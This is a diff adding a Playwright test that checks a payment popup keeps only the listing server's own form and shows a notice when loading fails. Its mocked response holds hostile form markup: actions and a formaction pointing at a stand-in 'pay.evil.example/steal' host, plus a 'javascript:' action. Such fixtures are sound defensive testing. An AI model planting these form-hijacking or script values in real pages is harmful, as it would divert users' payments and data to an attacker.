@@ -1,3 +1,4 @@
+import type { Route } from '@playwright/test'
 import { expect, openPageByName, runOperation, shownPage, signInAs, test } from './fixtures'
 
 test('the owner opens Make Featured, the payment window shows the form without its script, and a bank transfer is sent', async ({
@@ -72,4 +73,70 @@ test('the owner opens Make Featured, the payment window shows the form without i
     { blistid: '1001', bzip: '411001' },
   ])
   await expect(popup.locator('#bpayeename')).toHaveValue('')
+})
+
+test('the payment window keeps only the listing server’s own form, and says when no form could be loaded', async ({
+  app,
+  server,
+  context,
+}) => {
+  await app.goto(`${server.url}/`)
+  await expect(shownPage(app, 'index')).toBeVisible()
+  await signInAs(app, 'owner@example.in', 'owner-pass-1')
+
+  // Opened as the app opens it; it reads the signed-in user from the credential store.
+  let answer: (route: Route) => Promise<void> = (route) => route.continue()
+  await context.route('**/*user/featuredpaymentform/**', (route) => answer(route))
+  async function paymentWindow(reply: (route: Route) => Promise<void>) {
+    answer = reply
+    const opened = context.waitForEvent('page')
+    await app.evaluate(
+      (address) => void window.open(address, '_blank'),
+      `${server.url}/payment_featured.html#1001`,
+    )
+    const payment = await opened
+    await payment.getByRole('button', { name: 'Continue' }).click()
+    await expect(payment.locator('main h2', { hasText: 'Choose Payment' })).toBeVisible()
+    return payment
+  }
+
+  const own = `${server.url}/gateway/checkout`
+  const hostile = await paymentWindow((route) =>
+    route.fulfill({
+      contentType: 'text/html',
+      body: [
+        'success@<@@>@',
+        '<form action="https://pay.evil.example/steal" method="post"><input name="from" value="foreign"></form>',
+        '<form action="javascript:alert(1)"><input name="from" value="script"></form>',
+        '<form action="//pay.evil.example/steal"><input name="from" value="protocol-relative"></form>',
+        `<form action="${own}" method="post"><input type="submit" name="from" value="Pay Now" formaction="https://pay.evil.example/steal"></form>`,
+      ].join(''),
+    }),
+  )
+  const forms = hostile.locator('#featuredpaymentdiv form')
+  await expect(forms).toHaveCount(1)
+  await expect(forms).toHaveAttribute('action', own)
+  await expect(forms.locator('input[type="submit"]')).toHaveValue('Pay Now')
+  expect(await hostile.locator('#featuredpaymentdiv [formaction]').count()).toBe(0)
+  await hostile.close()
+
+  const failures: [string, (route: Route) => Promise<void>][] = [
+    ['HTTP 500', (route) => route.fulfill({ status: 500, body: '' })],
+    ['a broken body', (route) => route.fulfill({ body: 'succ' })],
+    ['{}', (route) => route.fulfill({ contentType: 'application/json', body: '{}' })],
+    ['no response', (route) => route.abort('connectionreset')],
+    [
+      'only foreign forms',
+      (route) =>
+        route.fulfill({ body: 'success@<@@>@<form action="https://pay.evil.example/"></form>' }),
+    ],
+  ]
+  for (const [name, reply] of failures) {
+    const payment = await paymentWindow(reply)
+    const notice = payment.locator('#featuredpaymentdiv [data-notice="payment-failed"]')
+    await expect(notice, name).toHaveText(/The payment form could not be loaded\./)
+    const closed = payment.waitForEvent('close')
+    await notice.getByRole('button', { name: 'Close' }).click()
+    await closed
+  }
 })
